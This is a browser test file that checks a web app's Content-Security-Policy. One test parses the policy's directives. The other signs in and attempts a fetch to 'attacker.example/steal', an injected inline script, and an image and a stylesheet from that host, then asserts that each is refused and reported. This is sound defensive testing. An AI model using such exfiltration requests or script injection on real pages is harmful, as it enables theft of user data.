/*
 * Looks at the policy from two sides: one test reads the meta tag and compares its directives, the
 * other signs in and tries to break the policy from inside the page. The second reads the reported
 * breaches from the `policyViolations` fixture and has to empty that list before it ends.
 */
import { signInWithEmail } from './shell-steps';
import { expect, FixtureBuilder, test } from './support';

// The page's Content-Security-Policy: the app runs under it (every browser test fails on a breach),
// and what it does not allow is refused and reported.

test('the page carries one policy, with the compiled backend address and scripts from its own files only', async ({
  page,
  standIn,
}) => {
  await page.goto('/');
  await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // Turns `img-src 'self' data:` into the key `img-src` with the list `'self'`, `data:`. A closing
  // `;` only adds an entry with an empty name.
  const directives = Object.fromEntries(
    policy!.split(';').map((part) => {
      const [name, ...sources] = part.trim().split(/\s+/);
      return [name, sources];
    }),
  );
  expect(directives['default-src']).toEqual(["'none'"]);
  // This list must match whole and in order, while `img-src` below may hold further sources.
  expect(directives['connect-src']).toEqual([standIn.url, 'https://graph.facebook.com']);
  expect(directives['img-src']).toEqual(expect.arrayContaining(["'self'", 'data:', standIn.url]));
  expect(directives['script-src']).toEqual(["'self'"]);
  expect(policy).not.toContain('BACKEND_ORIGIN');
});

test('a script, request, image or style from elsewhere is refused and reported', async ({
  page,
  standIn,
  policyViolations,
}) => {
  const data = new FixtureBuilder();
  data.account({ email: 'ana@example.com', password: 'secreto-1' });
  await standIn.load(data.build());
  await page.goto('/');
  await signInWithEmail(page, 'ana@example.com', 'secreto-1');
  await expect(page.locator('app-services-page')).toBeVisible();

  const outcome = await page.evaluate(async () => {
    // Both outcomes become strings, so a refused request does not make the whole evaluation throw.
    const fetched = await fetch('https://attacker.example/steal').then(
      () => 'sent',
      () => 'refused',
    );
    // An inline script runs as it is appended, so `injected` is already settled when it is read
    // below.
    const script = document.createElement('script');
    script.textContent = 'window.injected = true;';
    document.body.append(script);
    const image = new Image();
    const loaded = new Promise((done) => {
      image.onload = () => done('loaded');
      image.onerror = () => done('refused');
    });
    image.src = 'https://attacker.example/pixel.png';
    const sheet = document.createElement('link');
    sheet.rel = 'stylesheet';
    sheet.href = 'https://attacker.example/style.css';
    document.head.append(sheet);
    return { fetched, image: await loaded, injected: (window as { injected?: boolean }).injected ?? false };
  });
  expect(outcome).toEqual({ fetched: 'refused', image: 'refused', injected: false });
  // Reports arrive on their own time and in no fixed order, hence the poll and the sort. The style
  // sheet's refusal is seen only here.
  await expect
    .poll(() => policyViolations.map((v) => `${v.directive} ${v.blocked}`).sort())
    .toEqual([
      'connect-src https://attacker.example/steal',
      'img-src https://attacker.example/pixel.png',
      'script-src-elem inline',
      'style-src-elem https://attacker.example/style.css',
    ]);
  // Emptied in place, because the fixture holds this same array and the expected breaches would
  // otherwise fail the test.
  policyViolations.length = 0;
});
